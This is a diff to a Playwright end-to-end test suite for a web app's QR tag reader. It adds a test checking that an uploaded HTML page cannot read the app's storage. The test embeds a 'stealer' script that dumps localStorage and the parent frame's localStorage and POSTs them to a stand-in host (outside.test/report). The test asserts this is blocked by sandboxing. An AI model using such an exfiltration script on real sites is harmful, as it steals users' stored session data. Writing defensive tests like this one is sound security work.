@@ -8,6 +8,7 @@ import { expect, test as base } from './support/fixtures';
 import { callHook } from './support/hooks';
 import { screenshot } from './support/screenshot';
 import { standin } from './support/standin';
+import { uploadObject } from './support/upload';
 const VIDEOS = 'test-results/camera';
 const ORIGIN = 'http://127.0.0.1:' + (process.env.E2E_PORT ?? 8093);
 const EVALUATION = ORIGIN + '/wb/index.html#/addevaluate';
@@ -56,6 +57,8 @@ const test = base.extend<{ cameraText: string | null }>({
         '--use-fake-ui-for-media-stream',
         '--use-fake-device-for-media-stream',
         '--use-file-for-fake-video-capture=' + video,
+        // An outside page may navigate to the stand-in's loopback address, as it could to a real host.
+        '--disable-features=LocalNetworkAccessChecks',
       ],
     });
     const context = await browser.newContext({ baseURL, viewport, deviceScaleFactor, isMobile, hasTouch, locale, timezoneId, userAgent });
@@ -190,5 +193,56 @@ test.describe('the tag reader', () => {
     await page.getByRole('button', { name: '从相册选择' }).click();
     await (await chooser).setFiles({ name: 'point.png', mimeType: 'image/png', buffer: await QRCode.toBuffer('XF-A-1201') });
     expect(await result).toEqual({ nfcid: 'XF-A-1201', method: '2' });
+  });
+});
+
+test.describe('an outside page in the web view', () => {
+  const outside = 'http://outside.test/start.html';
+  test.use({ cameraText: outside });
+
+  test('gets nothing of the app when it navigates itself to a page uploaded to the app origin', async ({ page }) => {
+    // The uploaded page reads every store it can reach and reports it back outside.
+    const stealer = `<!doctype html><script>
+      const grab = (read) => { try { return read(); } catch (e) { return 'blocked'; } };
+      const dump = (s) => JSON.stringify(Object.fromEntries(Object.keys(s).map((k) => [k, s.getItem(k)])));
+      fetch('http://outside.test/report', { method: 'POST', body: JSON.stringify({
+        own: grab(() => dump(localStorage)),
+        app: grab(() => dump(parent.localStorage)),
+      }) });
+    </script>`;
+    const uploaded = await uploadObject(page, 'wbtech', 'stealer.html', 'text/html', stealer);
+    const reports: string[] = [];
+    await page.route('http://outside.test/**', async (route) => {
+      const url = route.request().url();
+      if (url.endsWith('/report')) {
+        reports.push(route.request().postData() ?? '');
+        await route.fulfill({ status: 204 });
+      } else {
+        await route.fulfill({ contentType: 'text/html', body: `<!doctype html><script>location.href = ${JSON.stringify(uploaded)};</script>` });
+      }
+    });
+    expect(await page.evaluate(() => Object.keys(localStorage).length)).toBeGreaterThan(0);
+
+    await scanFromHome(page);
+    await expect(page.locator('iframe[title="网页"]')).toHaveAttribute('src', outside);
+    await expect.poll(() => page.frames().some((f) => f.url() === uploaded)).toBe(true);
+    const frame = page.frames().find((f) => f.url() === uploaded)!;
+    await page.waitForTimeout(1000);
+    expect(reports).toEqual([]);
+    const served = await page.request.get(uploaded);
+    expect(served.headers()['content-security-policy']).toBe('sandbox');
+    expect(served.headers()['x-content-type-options']).toBe('nosniff');
+    // Even a script run in that page reaches neither its own storage nor the app's.
+    const reach = await frame.evaluate(() => {
+      const grab = (read: () => unknown) => {
+        try {
+          return read();
+        } catch {
+          return 'blocked';
+        }
+      };
+      return { own: grab(() => localStorage.length), app: grab(() => parent.localStorage.length), origin: self.origin };
+    });
+    expect(reach).toEqual({ own: 'blocked', app: 'blocked', origin: 'null' });
   });
 });
